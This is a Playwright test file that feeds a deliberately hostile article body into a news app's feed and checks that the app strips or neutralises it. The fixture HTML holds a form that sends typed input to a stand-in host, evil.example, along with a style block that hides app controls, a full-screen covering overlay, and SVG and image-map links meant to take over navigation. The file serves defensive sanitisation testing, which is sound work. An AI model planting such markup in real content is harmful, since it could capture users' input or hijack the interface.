import { expect, test, type BrowserContext, type Page } from '@playwright/test';
import { logOnOverBlankPage, openAppWithoutFirstPage, openArticle } from './support/app';
import { shot } from './support/shots';

// An article whose body tries to leave or take over the app, served through the
// real feed reply: nothing in it may submit, navigate the app's view, or draw
// over anything outside the body; every link in it opens outside the app.

/** A 1x1 picture, drawn large by its size attributes. */
const PIXEL = 'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNkaPhfDwAEhQGAhKmMIQAAAABJRU5ErkJggg==';

const HOSTILE_ID = 9902;
const hostileBody =
  '<p id="intro">Check the <em>vat</em> before milking.</p>' +
  // A form that would send what is typed to another host, in the app's own view.
  '<form id="grab" action="https://evil.example/grab" method="get"><input id="field" name="q" value="typed">' +
  '<button id="go" type="submit">Send it</button></form>' +
  // A style sheet that hides the page's own feedback button and restyles the app.
  '<style>.article__open-feedback { display: none !important } ion-header { visibility: hidden !important }</style>' +
  // A block laid over the header and its back arrow.
  '<div id="cover" style="position: fixed; top: 0; left: 0; width: 100vw; height: 100vh; z-index: 99999; background-color: red">cover</div>' +
  '<p id="kept-style" style="text-align: center; position: absolute; top: -400px">centred</p>' +
  // An image map and two drawings whose links would navigate the app's view.
  `<img id="mapped" src="${PIXEL}" width="200" height="100" usemap="#m" alt="map">` +
  '<map name="m"><area shape="rect" coords="0,0,200,100" href="https://www.example.co.nz/from-map"></map>' +
  '<svg id="svg-xlink" width="200" height="40" viewBox="0 0 200 40"><a xlink:href="https://www.example.co.nz/from-svg-xlink">' +
  '<rect width="200" height="40" fill="green"></rect></a></svg>' +
  '<svg id="svg-href" width="200" height="40" viewBox="0 0 200 40"><a href="https://www.example.co.nz/from-svg-href">' +
  '<rect width="200" height="40" fill="blue"></rect></a></svg>' +
  '<p><a id="plain" href="https://www.example.co.nz/plain">Plain link</a></p>' +
  '<table><tr><td>Season</td><td>$8.50</td></tr></table>';

/** Adds the hostile article to the feed reply, at the head of the list. */
async function withHostileArticle(page: Page): Promise<void> {
  await page.route('**/stilegate-web/v2/Feed/List', async (route) => {
    const reply = await (await route.fetch()).json();
    const news = reply.feeds.NEWS?.data ?? [];
    const top = Math.max(0, ...news.map((a: { orderDate: number }) => a.orderDate));
    news.push({
      id: HOSTILE_ID,
      status: 'PUBLISHED',
      featured: false,
      orderDate: top + 1,
      published: Date.now() - 60_000,
      title: 'Shed checklist',
      author: 'Health and Safety',
      articleImageCaption: '',
      links: [],
      content: hostileBody,
    });
    await route.fulfill({ json: reply });
  });
}

/** Answers every address outside the app with an empty page, so nothing leaves this machine. */
async function keepOpenedSitesLocal(context: BrowserContext): Promise<string[]> {
  const reached: string[] = [];
  await context.route(/^https?:\/\/(?!127\.0\.0\.1)/, (route) => {
    reached.push(route.request().url());
    return route.fulfill({ status: 200, body: 'opened', contentType: 'text/plain' });
  });
  return reached;
}

async function openHostileArticle(page: Page): Promise<void> {
  await openAppWithoutFirstPage(page);
  await logOnOverBlankPage(page);
  await openArticle(page, HOSTILE_ID);
  await expect(page.locator('page-article .article__title')).toHaveText('Shed checklist');
}

test.describe('a hostile article body', () => {
  test('keeps the article\'s formatting but no form, style sheet or covering block', async ({ page, context }) => {
    await keepOpenedSitesLocal(context);
    await withHostileArticle(page);
    await openHostileArticle(page);
    const article = page.locator('page-article');
    const body = article.locator('.article__body');

    // Ids and classes go with the rest, so that nothing meets the app's own rules.
    await expect(body.locator('[id], [class]')).toHaveCount(0);
    await expect(body.locator('p em').first()).toHaveText('vat');
    await expect(body.locator('table td').last()).toHaveText('$8.50');
    await expect(body.locator('form, input, button, style')).toHaveCount(0);
    await expect(body.getByText('centred')).toHaveAttribute('style', 'text-align: center');
    expect(await body.locator('[style*="position"]').count()).toBe(0);

    // The page's own controls are untouched and nothing lies over them.
    await expect(article.locator('ion-header')).toBeVisible();
    await expect(article.getByRole('button', { name: 'Tell us what you think' })).toBeVisible();
    const header = (await article.locator('ion-header').boundingBox())!;
    const onHeader = await page.evaluate(
      ({ x, y }) => document.elementFromPoint(x, y)?.closest('.article__body') !== null,
      { x: header.x + header.width / 2, y: header.y + header.height / 2 },
    );
    expect(onHeader).toBe(false);
    // The body draws only inside its own box.
    const bodyBox = (await body.boundingBox())!;
    const inside = await body.evaluate((element) => {
      const box = element.getBoundingClientRect();
      return Array.from(element.querySelectorAll('*')).every((child) => {
        const own = child.getBoundingClientRect();
        return own.width === 0 || (own.left >= box.left - 1 && own.top >= box.top - 1 && own.right <= box.right + 1);
      });
    });
    expect(inside).toBe(true);
    expect(bodyBox.width).toBeLessThanOrEqual(page.viewportSize()!.width);

    // What was the form's text submits nothing and leaves the app where it is.
    await body.getByText('Send it').click();
    await page.keyboard.press('Enter');
    await expect(page).toHaveURL(/^http:\/\/127\.0\.0\.1:\d+\/$/);
    await shot(page, 'article');

    // The back arrow still takes the farmer back.
    await article.locator('page-header ion-button.page-header__back, page-header [aria-label="Back"]').first().click();
    await expect(page.locator('page-article')).toHaveCount(0);
  });

  test.describe('every kind of link opens only outside the app', () => {
    for (const [name, tap, address] of [
      ['an image-map area', (page: Page) => page.locator('.article__body img').click({ position: { x: 20, y: 20 } }), 'https://www.example.co.nz/from-map'],
      ['an SVG link by xlink:href', (page: Page) => page.locator('.article__body svg rect').nth(0).click(), 'https://www.example.co.nz/from-svg-xlink'],
      ['an SVG link by href', (page: Page) => page.locator('.article__body svg rect').nth(1).click(), 'https://www.example.co.nz/from-svg-href'],
      ['a plain link', (page: Page) => page.locator('.article__body').getByRole('link', { name: 'Plain link' }).click(), 'https://www.example.co.nz/plain'],
    ] as const) {
      test(name, async ({ page, context }) => {
        await keepOpenedSitesLocal(context);
        await withHostileArticle(page);
        await openHostileArticle(page);
        const [opened] = await Promise.all([context.waitForEvent('page'), tap(page)]);
        expect(opened.url()).toBe(address);
        await opened.close();
        // The app's own view stayed on the article.
        await expect(page).toHaveURL(/^http:\/\/127\.0\.0\.1:\d+\/$/);
        await expect(page.locator('page-article .article__title')).toHaveText('Shed checklist');
      });
    }
  });
});
